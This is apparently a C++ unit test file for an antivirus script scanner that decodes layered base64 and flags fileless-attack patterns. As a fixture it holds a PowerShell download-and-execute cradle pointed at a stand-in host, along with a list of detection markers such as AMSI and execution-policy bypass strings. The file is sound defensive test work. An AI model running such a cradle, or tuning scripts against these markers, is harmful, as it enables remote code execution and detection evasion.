// The fileless audit: base64 layers, the needle table, the engine's matcher
// and the lenient decoder.
#include <gtest/gtest.h>

#include <string>
#include <variant>

#include "protection/realtime/script_stream/script_stream.h"
#include "velk/base/text.h"

namespace velk::realtime {
namespace {

std::span<const std::uint8_t> bytes(std::string_view s) {
  return {reinterpret_cast<const std::uint8_t*>(s.data()), s.size()};
}

std::optional<std::string> decoded(std::string_view s) {
  auto d = decode_base64_lenient(bytes(s));
  if (!d) return std::nullopt;
  return std::string(d->begin(), d->end());
}

// The evidence of a detection; nothing for a clean verdict.
std::optional<std::vector<std::string>> audit(std::string_view script) {
  static const engine::TellStore rules;
  const ScanOutcome o = fileless_audit(rules, bytes(script));
  if (std::holds_alternative<ScanClean>(o)) return std::nullopt;
  const auto& p = std::get<ScanPrevention>(o);
  EXPECT_EQ(p.reason, "FilelessPatternDetected");
  EXPECT_FLOAT_EQ(p.score, 0.95f);
  return p.rules;
}

TEST(Base64Lenient, AlphabetsPaddingAndFailures) {
  EXPECT_EQ(decoded("aGVsbG8="), "hello");
  EXPECT_EQ(decoded("aGVs=bG8"), "hello");   // "=" skipped wherever it stands
  EXPECT_EQ(decoded("aGVsbG8"), "hello");    // leftover bits dropped
  EXPECT_EQ(decoded("-_-_"), "\xfb\xff\xbf");  // URL-safe after the standard alphabet fails
  EXPECT_EQ(decoded("+/+/"), "\xfb\xff\xbf");
  EXPECT_EQ(decoded("aGVsbG8==="), std::nullopt);  // three "="
  EXPECT_EQ(decoded("+/-_"), std::nullopt);        // both alphabets in one text
  EXPECT_EQ(decoded("aGVs bG8="), std::nullopt);   // white space is outside the alphabet
  EXPECT_EQ(decoded("a"), std::nullopt);           // nothing left after the leftover bits
  EXPECT_EQ(decoded(""), std::nullopt);
}

TEST(FilelessAudit, ABase64CradleIsPeeledOnceAndDetected) {
  const std::string cradle = "IEX (New-Object Net.WebClient).DownloadString('http://example.test/a.ps1')";
  const auto tags = audit("  \n" + base64_encode(cradle) + "\r\n");
  ASSERT_TRUE(tags);
  ASSERT_GE(tags->size(), 3u);
  EXPECT_EQ((*tags)[0], "deobfuscate_rounds:1");
  EXPECT_EQ((*tags)[1], "fileless:downloadstring");
  EXPECT_EQ((*tags)[2], "yara:dropper_ps_cradle:shellcode_dropper");
  EXPECT_EQ(tags->back(), "FilelessPatternDetected");
}

TEST(FilelessAudit, PlainTextTagsAndVerdicts) {
  const struct {
    std::string script;
    std::optional<std::vector<std::string>> want;
  } cases[] = {
      {"$s = 'x'; iex($s)", std::vector<std::string>{"fileless:iex", "FilelessPatternDetected"}},
      {"Get-Content a | IEX", std::vector<std::string>{"fileless:iex", "FilelessPatternDetected"}},
      {"[System.Reflection.Assembly]::Load($b)",
       std::vector<std::string>{"fileless:assembly-load", "FilelessPatternDetected"}},
      // The first row of the table that matches gives the only needle tag.
      {"VirtualAlloc(0); CreateThread(0)",
       std::vector<std::string>{"fileless:virtualalloc", "FilelessPatternDetected"}},
      {"Write-Host 'hello, world'", std::nullopt},
      // Not base64 (a comma, a parenthesis): audited as it stands.
      {"echo (1, 2)", std::nullopt},
  };
  for (const auto& c : cases) EXPECT_EQ(audit(c.script), c.want) << c.script;
}

TEST(FilelessAudit, TwoLayersWithAMarkerAreDetected) {
  // "ptrace" is a quick marker but no row of the needle table.
  const std::string inner = base64_encode(base64_encode("call ptrace; done"));
  const auto tags = audit(inner);
  ASSERT_TRUE(tags);
  EXPECT_EQ(*tags, (std::vector<std::string>{"deobfuscate_rounds:2", "FilelessPatternDetected"}));
  // One layer of the same text is clean.
  EXPECT_EQ(audit(base64_encode("call ptrace; done")), std::nullopt);
}

TEST(FilelessAudit, OnlyTheFirst256KiBAreAudited) {
  std::string script(kFilelessAuditBytes, ';');
  script += " iex($x)";
  EXPECT_EQ(audit(script), std::nullopt);
  script.replace(kFilelessAuditBytes - 8, 8, "iex($x);");
  EXPECT_TRUE(audit(script));
}

TEST(ScriptMarkers, QuickMarkers) {
  for (std::string_view m : {"invoke-expression", "iex(", "iex ", "frombase64string", "downloadstring",
                             "bypass -nop", "-nop -bypass", "amsiutils", "virtualalloc", "ptrace", "reflective"}) {
    EXPECT_TRUE(has_script_marker("x " + std::string(m) + " y")) << m;
  }
  EXPECT_FALSE(has_script_marker("iex"));
  EXPECT_FALSE(has_script_marker("IEX("));  // the text is lower-cased by the caller
}

}  // namespace
}  // namespace velk::realtime
